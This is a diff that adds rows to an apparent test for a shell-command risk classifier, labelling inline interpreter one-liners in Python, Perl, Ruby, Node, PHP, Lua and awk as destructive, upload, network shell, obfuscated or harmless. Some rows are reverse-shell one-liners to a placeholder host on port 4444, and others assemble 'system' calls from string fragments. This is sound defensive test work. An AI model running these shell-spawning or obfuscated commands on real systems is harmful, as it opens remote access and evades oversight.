@@ -429,6 +429,54 @@ private slots:
         row("sed -n '/start/,/end/p;s/a|b/c/g;y/abc/xyz/' f", "");
         row("sed -e 's/a/b/' -e '$d' f", "");
 
+        // Inline interpreter programs ask unless plainly free of side effects, by whole identifiers.
+        row("python3 -c 'import subprocess; subprocess.run([\"ls\"])'", "destructive");
+        row("python3 -c 'import os; os.remove(\"x\")'", "destructive");
+        row("python3 -c 'import os; os.execv(\"/bin/ls\", [\"ls\"])'", "destructive");
+        row("python3 -c \"open('notes.txt', 'w').write('x')\"", "destructive");
+        row("python3 -c \"open('notes.txt', mode='a+')\"", "destructive");
+        row("python3 -c 'from pathlib import Path; Path(\"x\").write_text(\"y\")'", "destructive");
+        row("python3 -c 'import urllib.request as u; u.urlopen(\"https://x\")'", "upload");
+        row("python3 -c 'import socket; socket.create_connection((\"h\", 1))'", "upload");
+        row("python3 -c 'import socket,pty,os; s=socket.socket(); s.connect((\"h\",4444)); pty.spawn(\"sh\")'", "netshell");
+        row("python3 -c 'import socket,subprocess; s=socket.socket(); subprocess.call([\"sh\"], stdin=s)'", "netshell");
+        row("python3 -c 'eval(input())'", "built");
+        row("python3 -c '__import__(\"o\"+\"s\").getcwd()'", "built");
+        row("python3 -c 'import os; getattr(os, \"sys\"+\"tem\")(\"ls\")'", "built");
+        row("perl -e 'print qx(ls)'", "destructive");
+        row("perl -e 'print `ls`'", "destructive");
+        row("perl -e 'open(my $f, \">\", \"x\")'", "destructive");
+        row("perl -pi -e 's/a/b/' file", "destructive");
+        row("perl -MIO::Socket -e 'IO::Socket::INET->new(\"h:80\")'", "upload");
+        row("ruby -e 'IO.popen(\"ls\")'", "destructive");
+        row("ruby -e 'File.write(\"x\", \"y\")'", "destructive");
+        row("ruby -e 'puts %x(ls)'", "destructive");
+        row("node -e \"require('child_process').spawnSync('ls')\"", "destructive");
+        row("node -e \"require('fs').writeFileSync('x', 'y')\"", "destructive");
+        row("node -e \"fetch('https://x')\"", "upload");
+        row("node -e \"new Function('return 1')()\"", "built");
+        row("php -r 'system(\"ls\");'", "destructive");
+        row("php -r 'file_put_contents(\"x\", \"y\");'", "destructive");
+        row("lua -e 'os.execute(\"ls\")'", "destructive");
+        row("lua -e 'io.open(\"x\", \"w\")'", "destructive");
+        row("awk '{ print $1 > \"out.txt\" }' f", "destructive");
+        row("awk 'BEGIN { \"date\" | getline d }'", "destructive");
+        row("awk 'BEGIN { s = \"/inet/tcp/0/h/80\"; print \"x\" |& s }'", "netshell");
+        row("gawk -i inplace '{ print }' f", "destructive");
+        row("python3 -c 'import sys, json; print(json.load(sys.stdin))'", "");
+        row("python3 -c \"print(open('/etc/os-release').read())\"", "");
+        row("python3 -c 'import os; print(os.path.join(os.getcwd(), \"x\"))'", "");
+        row("python3 -c 'import re; print(re.compile(\"a+\").match(\"aa\"))'", "");
+        row("python3 -c 'print(\"see https://example.com\")'", "");
+        row("perl -ne 'print if /executable/' f", "");
+        row("ruby -e 'puts [1, 2].sum'", "");
+        row("node -e 'console.log(`${1 + 1}`)'", "");
+        row("php -r 'echo PHP_VERSION;'", "");
+        row("lua -e 'print(os.time())'", "");
+        row("awk '$3 > 100 { n++ } END { print n }' data.csv", "");
+        row("awk -F: '/a|b/ || $1 == \"x\" { print $1, $2 }' f", "");
+        row("awk '{ printf \"%d\\n\", ($2 > 3) }' f", "");
+
         // Ordinary work stays quiet.
         row("ls", "");
         row("ls -la ~", "");
